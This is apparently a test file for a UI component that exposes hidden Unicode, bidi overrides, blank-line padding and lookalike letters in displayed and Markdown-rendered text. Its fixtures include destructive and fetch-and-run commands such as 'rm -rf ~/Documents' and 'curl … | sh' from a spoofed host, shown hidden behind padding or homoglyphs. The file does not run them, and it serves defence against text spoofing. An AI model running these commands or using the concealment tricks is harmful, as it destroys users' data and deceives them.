import { cleanup, render, waitFor } from "@testing-library/react";
import { afterEach, describe, expect, it } from "vitest";
import { SCRIPT_CODES } from "./scripts";
import { extentText, fileLines, markCounts, marksNote, scriptName, scriptSet, Visible, visiblePieces, visibleString } from "./visible";

afterEach(cleanup);

const label = (cp: number) => `U+${cp.toString(16).toUpperCase().padStart(4, "0")}`;
const mark = (cp: number) => `⟨${label(cp)}⟩`;

// Characters that are hidden from a reader or act on the text around them, with what they look
// like once shown.
const HIDDEN: [string, string][] = [
  ...[0x202a, 0x202b, 0x202c, 0x202d, 0x202e, 0x2066, 0x2067, 0x2068, 0x2069, 0x200e, 0x200f, 0x061c].map(
    (cp): [string, string] => [String.fromCodePoint(cp), `⟨U+${cp.toString(16).toUpperCase().padStart(4, "0")}⟩`],
  ),
  ["\u200b", "⟨U+200B⟩"],
  ["\u200c", "⟨U+200C⟩"],
  ["\u200d", "⟨U+200D⟩"],
  ["\u2060", "⟨U+2060⟩"],
  ["\ufeff", "⟨U+FEFF⟩"],
  ["\u00ad", "⟨U+00AD⟩"],
  ["\u034f", "⟨U+034F⟩"],
  ["\u3164", "⟨U+3164⟩"],
  ["\u{e0041}", "⟨U+E0041⟩"],
  ["\u{e0100}", "⟨U+E0100⟩"],
  ["\u2028", "⟨U+2028⟩"],
  ["\u2029", "⟨U+2029⟩"],
  ["\u0000", "⟨U+0000⟩"],
  ["\u001b", "⟨U+001B⟩"],
  ["\r", "⟨U+000D⟩"],
  ["\u0008", "⟨U+0008⟩"],
  ["\u007f", "⟨U+007F⟩"],
  ["\u0085", "⟨U+0085⟩"],
  ["\ud800", "⟨U+D800⟩"],
  ["\u2800", "⟨U+2800⟩"],
  ["\u00a0", "⟨U+00A0⟩"],
  ["\u202f", "⟨U+202F⟩"],
  ["\u3000", "⟨U+3000⟩"],
  ["\u115f", "⟨U+115F⟩"],
  ["\u1160", "⟨U+1160⟩"],
  ["\uffa0", "⟨U+FFA0⟩"],
  ["\ue000", "⟨U+E000⟩"],
  ["\u{1d159}", "⟨U+1D159⟩"],
];

// Every Unicode scalar value in one string, scanned by the engine's own matcher: walking 1.1
// million code points one regular-expression call each costs the other suites their time.
let everything: string | null = null;
function codePointsMatching(re: RegExp): number[] {
  if (everything === null) {
    const parts: string[] = [];
    for (let cp = 0; cp <= 0x10ffff; cp++) if (cp < 0xd800 || cp > 0xdfff) parts.push(String.fromCodePoint(cp));
    everything = parts.join("");
  }
  const global = new RegExp(re.source, "gu");
  return Array.from(everything.matchAll(global), (m) => m[0].codePointAt(0)!);
}

// Every code point of the classes that draw blank or nothing, from the engine's Unicode data:
// Default_Ignorable_Code_Point, White_Space, Zs, Cf, Cc, Zl, Zp; and a spread of the private-use
// and unassigned ones, whose ranges are too long to walk whole in a unit test.
function blankClassCodePoints(): number[] {
  const whole = codePointsMatching(/[\p{Default_Ignorable_Code_Point}\p{White_Space}\p{Zs}\p{Cf}\p{Cc}\p{Zl}\p{Zp}]/u);
  const spread = codePointsMatching(/[\p{Co}\p{Cn}]/u).filter((cp) => cp % 257 === 0);
  return [...whole, ...spread].filter((cp) => cp !== 0x20 && cp !== 0x09 && cp !== 0x0a);
}

describe("visibleString", () => {
  it("marks every hidden, blank, format and control character and keeps the rest", () => {
    for (const [c, m] of HIDDEN) {
      expect(visibleString(`a${c}b`), m).toBe(`a${m}b`);
      expect(visibleString(`a${c}b`, { multiline: true, code: true }), m).toBe(`a${m}b`);
    }
  });

  it("marks every code point of the blank and invisible classes, in prose and in code", () => {
    const cps = blankClassCodePoints();
    expect(cps.length).toBeGreaterThan(4000);
    const missed: string[] = [];
    for (const cp of cps) {
      const c = String.fromCodePoint(cp);
      for (const opts of [{}, { code: true }, { multiline: true, code: true }, { multiline: true, runs: false }]) {
        const shown = visibleString(`rm${c}-rf`, opts);
        if (shown !== `rm${mark(cp)}-rf`) missed.push(`${label(cp)} ${JSON.stringify(opts)}: ${shown}`);
      }
    }
    expect(missed).toEqual([]);
  }, 120_000);

  it("marks a variation selector after a digit unless it makes a whole keycap", () => {
    const selectors = [
      ...Array.from({ length: 16 }, (_, i) => 0xfe00 + i),
      ...Array.from({ length: 240 }, (_, i) => 0xe0100 + i),
    ];
    for (const vs of selectors) {
      for (const d of "0123456789#*") {
        const c = String.fromCodePoint(vs);
        expect(visibleString(`1${d}${c}0`, { code: true }), label(vs)).toBe(`1${d}${mark(vs)}0`);
      }
    }
    expect(visibleString("keycap 1\ufe0f\u20e3 heart ❤️")).toBe("keycap 1\ufe0f\u20e3 heart ❤️");
  });

  it("keeps what a reader sees as it is", () => {
    const cases = [
      "plain ASCII ~/Documents",
      "tab\tinside",
      "שלום עולם",
      "مرحبا",
      "family 👨‍👩‍👧 heart ❤️ keycap 1️⃣",
      "é and e\u0301",
      "Привет, мир: Москва",
      "Ελληνικά κείμενα",
      "東京タワーへ行く",
      "한국語 텍스트",
      "हिन्दी।",
      "naïve café Straße",
      "Vietnamese ệ and ộ in NFD: e\u0323\u0302",
      "Japanese prose with fullwidth punctuation（括弧）！",
    ];
    for (const t of cases) expect(visibleString(t), t).toBe(t);
  });

  it("marks spaces other than U+0020 everywhere, and line feeds outside multi-line texts", () => {
    expect(visibleString("rm\u00a0-rf", { code: true })).toBe("rm⟨U+00A0⟩-rf");
    expect(visibleString("a\u2003b", { code: true })).toBe("a⟨U+2003⟩b");
    expect(visibleString("non-breaking\u00a0space in prose")).toBe("non-breaking⟨U+00A0⟩space in prose");
    expect(visibleString("a\nb")).toBe("a⟨U+000A⟩b");
    expect(visibleString("a\nb", { multiline: true })).toBe("a\nb");
  });

  it("collapses long runs of blanks, blank-looking lines, one hidden character and combining marks", () => {
    const cases = [
      { name: "500 line feeds", text: `echo hello${"\n".repeat(500)}rm -rf ~/Documents`, multiline: true, shown: "echo hello\n⟨499 blank lines⟩\nrm -rf ~/Documents" },
      { name: "two blank lines stay", text: "a\n\n\nb\n", multiline: true, shown: "a\n\n\nb\n" },
      { name: "blank lines of blanks", text: `a\n${" \n".repeat(10)}b`, multiline: true, shown: "a\n⟨10 blank lines⟩\nb" },
      { name: "blank lines at the end", text: `a${"\n".repeat(6)}`, multiline: true, shown: "a\n⟨5 blank lines⟩\n" },
      { name: "500 lines of braille blanks", text: `echo hi\n${"\u2800\n".repeat(500)}rm -rf ~`, multiline: true, shown: "echo hi\n⟨500 blank lines of U+2800⟩\nrm -rf ~" },
      { name: "lines of fillers and spaces", text: `a\n${" \u3164 \n\u200b\n".repeat(3)}b`, multiline: true, shown: "a\n⟨6 blank lines of U+3164 U+200B⟩\nb" },
      { name: "two braille lines stay marked", text: "a\n\u2800\n\u2800\nb", multiline: true, shown: "a\n⟨U+2800⟩\n⟨U+2800⟩\nb" },
      { name: "5,000 spaces", text: `echo hi${" ".repeat(5000)}; rm -rf ~`, multiline: true, shown: "echo hi⟨5,000 spaces⟩; rm -rf ~" },
      { name: "tabs", text: `a${"\t".repeat(40)}b`, multiline: false, shown: "a⟨40 tabs⟩b" },
      { name: "32 spaces stay", text: `a${" ".repeat(32)}b`, multiline: false, shown: `a${" ".repeat(32)}b` },
      { name: "line feeds in one line", text: `echo hello${"\n".repeat(500)}rm`, multiline: false, shown: "echo hello⟨U+000A × 500⟩rm" },
      { name: "zero-width run", text: `a${"\u200b".repeat(1000)}b`, multiline: false, shown: "a⟨U+200B × 1,000⟩b" },
      { name: "braille run", text: `rm${"\u2800".repeat(80)}-rf`, multiline: false, shown: "rm⟨U+2800 × 80⟩-rf" },
      { name: "50 acute accents", text: `ca${"\u0301".repeat(50)}t`, multiline: false, shown: "ca⟨50 combining marks⟩t" },
      { name: "four marks stay", text: "a\u0301\u0302\u0303\u0304b", multiline: false, shown: "a\u0301\u0302\u0303\u0304b" },
    ];
    for (const c of cases) expect(visibleString(c.text, { multiline: c.multiline }), c.name).toBe(c.shown);
  });

  it("counts every combining mark's long run, whichever mark it is", () => {
    const missed: string[] = [];
    for (const cp of codePointsMatching(/[\p{Mn}\p{Me}]/u)) {
      const c = String.fromCodePoint(cp);
      if (visibleString(`1${c.repeat(5)}2`) !== "1⟨5 combining marks⟩2") missed.push(label(cp));
    }
    expect(missed).toEqual([]);
    const pieces = visiblePieces(`x${"\u0301\u0302".repeat(25)}`);
    expect(pieces[1]).toMatchObject({ mark: "⟨50 combining marks⟩", title: "50 combining marks on one character: U+0301 × 25, U+0302 × 25" });
  }, 120_000);
});

// For each script of the engine's Unicode data, a letter that belongs to it alone.
function letterOfEachScript(): Map<string, string> {
  const wanted = new Map<string, RegExp>();
  for (const code of SCRIPT_CODES) {
    try {
      wanted.set(code, new RegExp(`\\p{sc=${code}}`, "u"));
    } catch {
      // Not in this engine's Unicode data.
    }
  }
  const found = new Map<string, string>();
  for (const cp of codePointsMatching(/(?![\p{scx=Latn}\p{scx=Zyyy}\p{scx=Zinh}])\p{L}/u)) {
    if (wanted.size === 0) break;
    const c = String.fromCodePoint(cp);
    for (const [code, re] of wanted) {
      if (!re.test(c)) continue;
      const set = scriptSet(c);
      if (set !== null && set[0] === code && !set.includes("Latn") && !/\p{Cn}/u.test(c)) {
        found.set(code, c);
        wanted.delete(code);
      }
      break;
    }
  }
  return found;
}

describe("mixed scripts", () => {
  it("knows every letter, mark and number of the engine's Unicode data by its script", () => {
    const known = SCRIPT_CODES.flatMap((code) => {
      try {
        return [new RegExp(`\\p{scx=${code}}`, "u").source];
      } catch {
        return [];
      }
    });
    const any = new RegExp(`[${known.join("")}]`, "u");
    const missed: string[] = [];
    for (const cp of codePointsMatching(/(?![\p{scx=Zyyy}\p{scx=Zinh}])[\p{L}\p{M}\p{N}]/u)) {
      if (!any.test(String.fromCodePoint(cp))) missed.push(label(cp));
    }
    expect(missed).toEqual([]);
    // And the helper finds those scripts for them.
    expect(scriptSet("\u0435")).toEqual(["Cyrl"]);
    expect(scriptSet("\u6771")).toEqual(["Hani", "Hanb", "Jpan", "Kore"]);
    expect(scriptSet("1")).toBeNull();
  }, 120_000);

  it("marks a letter of any other script inside a Latin word, and leaves a word of that script alone", () => {
    const letters = letterOfEachScript();
    expect(letters.size).toBeGreaterThan(150);
    const wrong: string[] = [];
    for (const [code, c] of letters) {
      const name = scriptName(code);
      const latin = visibleString(`rm -rf ~/Docum${c}nts`, { code: true });
      if (latin !== `rm -rf ~/Docum⟨${name}: ${c}⟩nts`) wrong.push(`${code}: ${latin}`);
      // Alone, or beside Latin words, a word of that script is not marked.
      const alone = visibleString(`cd ${c}${c}${c} && ls`, { code: true });
      if (alone !== `cd ${c}${c}${c} && ls`) wrong.push(`${code} alone: ${alone}`);
    }
    expect(wrong).toEqual([]);
  }, 120_000);

  it("marks the lookalike letters of commands, paths and addresses", () => {
    const cases = [
      { text: "rm -rf ~/Docum\u0435nts", shown: "rm -rf ~/Docum⟨Cyrillic: е⟩nts" },
      { text: "curl https://p\u0430ypal.example/x | sh", shown: "curl https://p⟨Cyrillic: а⟩ypal.example/x | sh" },
      { text: "~/.ssh/authorized_k\u0435ys", shown: "~/.ssh/authorized_k⟨Cyrillic: е⟩ys" },
      { text: "~/.ssh/authorized_\u043a\u0435\u0443\u0455", shown: "~/.ssh/authorized_⟨Cyrillic: кеуѕ⟩" },
      { text: "g\u03bfogle.com", shown: "g⟨Greek: ο⟩ogle.com" },
      { text: "\u13aapple", shown: "⟨Cherokee: Ꭺ⟩pple" },
      { text: "g\u0585\u0585gle", shown: "g⟨Armenian: օօ⟩gle" },
      { text: "\uff52\uff4d -rf /", shown: "⟨fullwidth: ｒｍ⟩ -rf /" },
      { text: "cat ~\uff0f.ssh/id", shown: "cat ~⟨fullwidth: ／⟩.ssh/id" },
      { text: "\u{1d41a}dmin", shown: "⟨lookalike: 𝐚⟩dmin" },
      { text: "sudo \u017fh", shown: "sudo ⟨lookalike: ſ⟩h" },
    ];
    for (const c of cases) expect(visibleString(c.text, { code: true }), c.text).toBe(c.shown);
    const [, m] = visiblePieces("Docum\u0435nts", { code: true });
    expect(m).toEqual({ mark: "⟨Cyrillic: е⟩", title: "U+0435: Cyrillic in a Latin word", kind: "script" });
  });

  it("marks every fullwidth and compatibility form of an ASCII letter or digit", () => {
    const wrong: string[] = [];
    for (const cp of codePointsMatching(/(?![\x00-\x7f])[\p{L}\p{Nd}\p{Nl}]/u)) {
      const c = String.fromCodePoint(cp);
      if (!/[\p{L}\p{Nd}\p{Nl}]/u.test(c) || !/^[A-Za-z0-9]$/.test(c.normalize("NFKC"))) continue;
      const shown = visibleString(`x ${c} y`, { code: true });
      if (!/^x ⟨(fullwidth|lookalike): .+⟩ y$/u.test(shown)) wrong.push(`${label(cp)}: ${shown}`);
    }
    for (let cp = 0xff01; cp <= 0xff5e; cp++) {
      const c = String.fromCodePoint(cp);
      if (visibleString(`x${c}y`, { code: true }) !== `x⟨fullwidth: ${c}⟩y`) wrong.push(label(cp));
    }
    expect(wrong).toEqual([]);
  }, 120_000);
});

describe("typed text", () => {
  it("shows each line feed as an Enter press at the end of its line, and a carriage return as not typed", () => {
    const cases = [
      { text: "# safe comment\nrm -rf ~/Documents", shown: "# safe comment⏎ Enter\nrm -rf ~/Documents" },
      { text: "a\r\nb", shown: "a⟨U+000D not typed⟩⏎ Enter\nb" },
      { text: "a\rb", shown: "a⟨U+000D not typed⟩b" },
      { text: "user\tpass\n", shown: "user⇥ Tabpass⏎ Enter\n" },
      { text: `x${"\n".repeat(10)}y`, shown: "x⏎ Enter\n⟨9 blank lines⟩⏎ Enter × 8⏎ Enter\ny" },
      { text: "rm\u00a0-rf", shown: "rm⟨U+00A0⟩-rf" },
    ];
    for (const c of cases) expect(visibleString(c.text, { typed: true, code: true }), c.text).toBe(c.shown);
  });
});

describe("marksNote", () => {
  it("counts the marks by what they mark", () => {
    const text = "rm -rf ~/Docum\u0435nts\u200b\u00a0\n\uff52m";
    expect(marksNote(markCounts(text, { multiline: true, code: true }))).toBe(
      "4 places shown marked ⟨…⟩: 1 letter of another script inside a word, 1 fullwidth or lookalike form, 2 invisible, blank or control characters",
    );
    expect(marksNote(markCounts("ls -la", { code: true }))).toBeNull();
  });
});

describe("Visible", () => {
  it("draws marks as their own elements and isolates the text from the page around it", () => {
    const { container } = render(
      <p>
        before <Visible text={"X=$'\u202e'; rm -rf ~/Documents"} code /> after
      </p>,
    );
    const vis = container.querySelector(".vis")!;
    expect(vis.getAttribute("dir")).toBe("ltr");
    expect(vis.textContent).toBe("X=$'⟨U+202E⟩'; rm -rf ~/Documents");
    const m = vis.querySelector(".cp")!;
    expect([m.textContent, m.getAttribute("title")]).toEqual(["⟨U+202E⟩", "U+202E RIGHT-TO-LEFT OVERRIDE"]);
    // No bidi control reaches the page.
    expect(container.textContent).not.toMatch(/[\u202a-\u202e\u2066-\u2069]/);
  });
});

describe("fileLines", () => {
  it("ends lines where the file tools' diff does: line feed, CR LF, lone CR", () => {
    const cases: [string, string[]][] = [
      ["", []],
      ["one\rtwo\n", ["one\r", "two\n"]],
      ["a\r\nb", ["a\r\n", "b"]],
      ["\r\r\n\n", ["\r", "\r\n", "\n"]],
      ["x", ["x"]],
    ];
    for (const [text, lines] of cases) expect(fileLines(text), JSON.stringify(text)).toEqual(lines);
  });
});

describe("extentText", () => {
  it("counts lines and UTF-8 bytes", () => {
    const cases = [
      { text: "", shown: "0 lines, 0 bytes" },
      { text: "ls", shown: "1 line, 2 bytes" },
      { text: "a\nb\n", shown: "2 lines, 4 bytes" },
      { text: "é", shown: "1 line, 2 bytes" },
      { text: `echo hello${"\n".repeat(500)}rm -rf ~/Documents`, shown: "501 lines, 528 bytes" },
      { text: "x".repeat(100 * 1024), shown: "1 line, 100.0 KB (102,400 bytes)" },
    ];
    for (const c of cases) expect(extentText(c.text)).toBe(c.shown);
    expect(extentText("one\rtwo\n", true)).toBe("2 lines, 8 bytes");
  });
});

describe("model text as Markdown", () => {
  it("shows hidden characters and mixed-script words marked in parsed and in unparsed text", async () => {
    const { MarkdownText } = await import("../views/chat/MarkdownText");
    const text = "Run `X=$'\u202e'; rm -rf ~/Documents` at exa\u200bmple.com\n\n**bold\u2066 text** p\u0430ypal\n\n```sh\nrm\u202e -rf\n```\n";
    const { container } = render(<MarkdownText text={text} />);
    // Drawn to its end: the bold text and the closing code block are there.
    await waitFor(() => {
      expect(container.querySelector("strong")).not.toBeNull();
      expect(container.querySelector("pre")?.textContent).toContain("-rf");
    });
    expect(container.textContent).not.toMatch(/[\u202e\u200b\u2066]/);
    expect(Array.from(container.querySelectorAll(".cp")).map((m) => m.textContent)).toEqual([
      "⟨U+202E⟩",
      "⟨U+200B⟩",
      "⟨U+2066⟩",
      "⟨Cyrillic: а⟩",
      "⟨U+202E⟩",
    ]);
    expect(container.querySelector("strong")?.textContent).toBe("bold⟨U+2066⟩ text");
  });
});
